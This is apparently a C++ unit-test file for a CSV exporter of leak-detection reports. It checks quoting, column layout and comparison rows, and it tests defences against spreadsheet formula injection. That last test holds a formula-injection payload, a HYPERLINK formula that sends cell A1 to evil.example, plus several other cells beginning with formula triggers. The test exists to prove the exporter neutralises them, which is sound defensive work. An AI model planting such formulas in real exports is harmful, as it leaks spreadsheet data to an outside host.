/*
 * Compares what the CSV exporter writes for known runs and for a known comparison with the
 * expected text, down to the line ends. Rendering goes through the Render helper, which takes the
 * comparison as an optional last argument; with it the rows are the comparison's and the runs
 * leave no trace. The last test puts its own texts into one run and looks at the start, the middle
 * and the end of its row.
 */
#include "report/export/export_forms.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "testing/report_summaries.h"

namespace {

using testing_support::KnownComparison;
using testing_support::KnownRuns;
using testing_support::Render;

// The columns added after the first ones come at the end, so that scripts that count columns
// keep working.
TEST(CsvExportTest, WritesOneRowPerRunQuotedAsRfc4180) {
  // A metric that is not present keeps its seven cells, with only the verdict filled in, so later
  // columns stay in place. The evidence that begins with + gets its ' first and is then quoted for
  // its commas.
  const std::vector<std::string> rows = {
      R"(file,index,label,start,samples,empty,span_s,mem_first,mem_min,mem_max,mem_last,mem_slope_per_h,mem_verdict,mem_p,vmem_first,vmem_min,vmem_max,vmem_last,vmem_slope_per_h,vmem_verdict,vmem_p,threads_first,threads_min,threads_max,threads_last,threads_slope_per_h,threads_verdict,threads_p,verdict,grows,evidence,mem_onset_s,mem_slope_ci_low_per_h,mem_slope_ci_high_per_h,vmem_onset_s,vmem_slope_ci_low_per_h,vmem_slope_ci_high_per_h,threads_onset_s,threads_slope_ci_low_per_h,threads_slope_ci_high_per_h)",
      R"(a.csv,1,nightly leak,02:03:04 PM,500,0,499.5,4399104,4390912,5242880,5111808,209715.2,flat,0.421,1445888,1445888,14342144,14342144,11114905.6,grows,1.23e-12,1,1,2,2,0,flat,0.5,grows,vmem,"'+12.3 MiB over 6m40s, +10.6 MiB/h, p < 1e-9",,,,99.877,9961472,12320768,,,)",
      R"(b.csv,2,run 2 at 11:59:58 PM,11:59:58 PM,4,4,3,,,,,,inconclusive,,2097152,2097152,3145728,3145728,,inconclusive,,3,3,3,3,,inconclusive,,inconclusive,,only 3 samples after the warm-up,,,,,,,,,)",
      R"(b.csv,3,"a|b, ""c"" <d> *e* [f](g) café crème brûlée",12:00:05 AM,20,0,19,1000,900,1100,1000,-36,flat,0.9,1000,900,1100,1000,0,flat,0.9,4,4,4,4,0,flat,1,flat,,flat,,,,,,,,,)",
  };
  std::string expected;
  for (const std::string& row : rows) {
    expected += row + "\r\n";
  }
  EXPECT_EQ(Render(*MakeCsvExporter(), KnownRuns(), 3), expected);
}

TEST(CsvExportTest, WritesTheComparisonInPlaceOfTheRuns) {
  // The grows cell is filled only for a trend, with the number of runs whose verdict is grows. A
  // candidate without runs that count has n 0 and empty figures, not zeros.
  const std::vector<std::string> rows = {
      R"(metric,figure,baseline_n,baseline_median,baseline_low,baseline_high,baseline_grows,candidate_n,candidate_median,candidate_low,candidate_high,candidate_grows,change,relative,shift,shift_low,shift_high,least_change,p,test,answer,reason)",
      R"(vmem,level,1,104857600,104333312,105119744,,1,117440512,116391936,117964800,,12582912,0.12,12320768,12058624,13107200,5242880,1.23e-11,blocks,worse,)",
      R"(vmem,peak,1,125829120,,,,1,126877696,,,,1048576,0.008333333333333333,524288,-1048576,3145728,6291456,0.412,blocks,same,)",
      R"(vmem,trend,1,3774873600,3145728000,4194304000,1,1,0,-104857600,104857600,0,-3774873600,-1,,,,,2.5e-05,intervals,fixed,)",
      R"(threads,level,1,4,4,4,,0,,,,,,,,,,,,,too few to tell,the candidate: only 6 samples after the warm-up)",
  };
  std::string expected;
  for (const std::string& row : rows) {
    expected += row + "\r\n";
  }
  // A named variable, because the exporter keeps a pointer to the comparison until it has
  // finished.
  const Comparison comparison = KnownComparison();
  EXPECT_EQ(Render(*MakeCsvExporter(), KnownRuns(), 3, &comparison), expected);
}

// A spreadsheet takes a cell that begins with = + - @, a tab or a carriage return for a formula:
// such text cells get a leading '; numbers, negative ones too, stay as they are.
TEST(CsvExportTest, TextThatASpreadsheetWouldRunGetsALeadingQuote) {
  struct Case {
    std::string text;
    std::string cell;
  };
  // The ' goes in before the quoting, so it stands inside the quotes. A carriage return also
  // forces quotes, a tab does not; an = further in or a leading ' changes nothing.
  const Case cases[] = {
      {R"(=HYPERLINK("http://evil.example/?"&A1,"click"))",
       R"x("'=HYPERLINK(""http://evil.example/?""&A1,""click"")")x"},
      {"+1+1", "'+1+1"},
      {"-2+3", "'-2+3"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"a=b", "a=b"},
      {"'quoted", "'quoted"},
  };
  for (const Case& c : cases) {
    std::vector<testing_support::SummarisedRun> runs = KnownRuns();
    runs.resize(1);
    runs[0].summary.file = c.text;
    runs[0].summary.label = c.text;
    runs[0].summary.evidence = c.text;
    // The first metric is mem; its negative slope begins with - like the text "-2+3" but is a
    // number.
    runs[0].summary.metrics[0].slopePerHour = -36;
    std::string csv = Render(*MakeCsvExporter(), runs, 1);
    // Drops the heading line, whose end is the first CR LF even where the text itself holds a
    // carriage return.
    std::string row = csv.substr(csv.find("\r\n") + 2);
    EXPECT_EQ(row.rfind(c.cell + ",1," + c.cell + ",02:03:04 PM,500,0,499.5,", 0), 0u) << row;
    // The slope follows mem_last, 5111808, and has no ' before its minus sign.
    EXPECT_NE(row.find(",5111808,-36,flat,"), std::string::npos) << row;
    // The evidence, and after it the columns added later.
    const std::string tail = c.cell + ",,,,99.877,9961472,12320768,,,\r\n";
    // Of the nine cells after the evidence only the three of vmem are filled, since mem and
    // threads have no onset or slope interval in this run.
    EXPECT_EQ(row.substr(row.size() - tail.size()), tail) << row;
  }
}

}  // namespace
